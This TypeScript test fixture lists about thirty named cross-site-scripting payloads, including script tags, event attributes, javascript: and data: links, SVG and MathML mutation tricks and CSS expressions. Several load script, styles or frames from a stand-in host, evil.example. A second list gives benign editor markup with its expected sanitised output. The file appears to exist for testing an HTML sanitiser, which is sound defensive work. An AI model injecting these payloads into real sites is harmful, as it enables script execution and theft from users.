// Rich-text bodies that try to get something to run, for tests of every place that stores or
// shows rich text: script in all its spellings, event attributes, javascript: and data:
// addresses, SVG and MathML, style that loads or computes, broken and nested markup, and the
// mutation tricks that rely on a cleaner parsing a body differently from the browser.
export const HOSTILE_BODIES: ReadonlyArray<readonly [name: string, html: string]> = [
  ['script tag', '<p>前</p><script>alert(1)</script><p>后</p>'],
  ['script with source', '<SCRIPT SRC=//evil.example/x.js></SCRIPT>'],
  ['event attribute on a picture', '<img src="/files/material/a.png" onerror="alert(1)">'],
  ['event attributes on text', '<p onclick="alert(1)" onmouseover=alert(1) style="color:red">字</p>'],
  ['event on details', '<details open ontoggle=alert(1)>x</details>'],
  ['javascript: link', '<a href="javascript:alert(1)">链接</a>'],
  ['javascript: with entities', '<a href="&#106;avascript&#58;alert(1)">x</a><a href="jav&#x09;ascript:alert(1)">y</a>'],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['data: picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  ['data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
  ['protocol-relative and backslash addresses', '<img src="//evil.example/x.png"><a href="/\\evil.example">x</a>'],
  ['SVG with script', '<svg><script>alert(1)</script><circle r="1"/></svg>'],
  ['SVG onload and link', '<svg onload=alert(1)><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  ['style with url(', '<p style="background:url(javascript:alert(1));color:red">x</p><span style="background-image:url(https://evil.example/t.png)">y</span>'],
  ['style with expression', '<div style="width:expression(alert(1))">x</div>'],
  ['style escapes and comments', '<p style="color:re\\64;wi/**/dth:1px;font-size:12px">x</p>'],
  ['style element', '<style>@import "https://evil.example/x.css"; body{background:url(x)}</style>正文'],
  ['frames, objects and forms', '<iframe src="https://evil.example"></iframe><object data="x.swf"></object><embed src="x"><form action="https://evil.example"><input name="a"><button>b</button></form>'],
  ['document tags', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=javascript:alert(1)"><link rel="stylesheet" href="x.css">'],
  ['link target', '<a href="https://example.org/" target="_top">x</a><a href="https://example.org/" target="_blank" rel="opener">y</a>'],
  ['broken tags', '<a href="javascript:alert(1)"<b>x</b><<script>script>alert(1)<</script>/script><img src="x" /onerror=alert(1)>'],
  ['deeply nested', `${'<div>'.repeat(500)}深${'</div>'.repeat(10)}<img src=x onerror=alert(1)>`],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  ['svg style mutation', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ['math mglyph mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['form in math mutation', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
  ['template', '<template><img src=x onerror=alert(1)></template>'],
  ['comments and CDATA', '<!--><img src=x onerror=alert(1)>--><![CDATA[><img src=x onerror=alert(2)>]]>'],
  ['raw-text elements', '<xmp><img src=x onerror=alert(1)></xmp><textarea><img src=x onerror=alert(2)></textarea><title><img src=x onerror=alert(3)></title>'],
  ['attribute breaking out', '<img src="/a.png" alt="&quot;><img src=x onerror=alert(1)>">'],
];

/** Ordinary editor markup and what is kept of it: all of it. */
export const ORDINARY_BODIES: ReadonlyArray<readonly [name: string, html: string, kept: string]> = [
  [
    'formatting',
    '<p style="text-align:center"><strong>序</strong> <em>斜</em> <u>线</u> <span style="color:#bb0101;font-size:18px">红</span></p>',
    '<p style="text-align:center"><strong>序</strong> <em>斜</em> <u>线</u> <span style="color:#bb0101;font-size:18px">红</span></p>',
  ],
  ['double-page picture', '<p><img src="/files/material/0123abcd.png" data-page="2" width="300" alt="祠堂"></p>', '<p><img src="/files/material/0123abcd.png" data-page="2" width="300" alt="祠堂" /></p>'],
  ['page break', '<p>上页</p><div class="page-break"></div><p>下页</p>', '<p>上页</p><div class="page-break"></div><p>下页</p>'],
  ['link', '<a href="https://example.org/a?b=1&amp;c=2" title="外">链接</a>', '<a href="https://example.org/a?b=1&amp;c=2" title="外" rel="noopener noreferrer">链接</a>'],
  ['table', '<table border="1"><tbody><tr><td colspan="2" align="center">格</td></tr></tbody></table>', '<table border="1"><tbody><tr><td colspan="2" align="center">格</td></tr></tbody></table>'],
  ['headings and lists', '<h2>家训</h2><ol><li>孝</li><li>悌</li></ol><blockquote>古训</blockquote>', '<h2>家训</h2><ol><li>孝</li><li>悌</li></ol><blockquote>古训</blockquote>'],
];
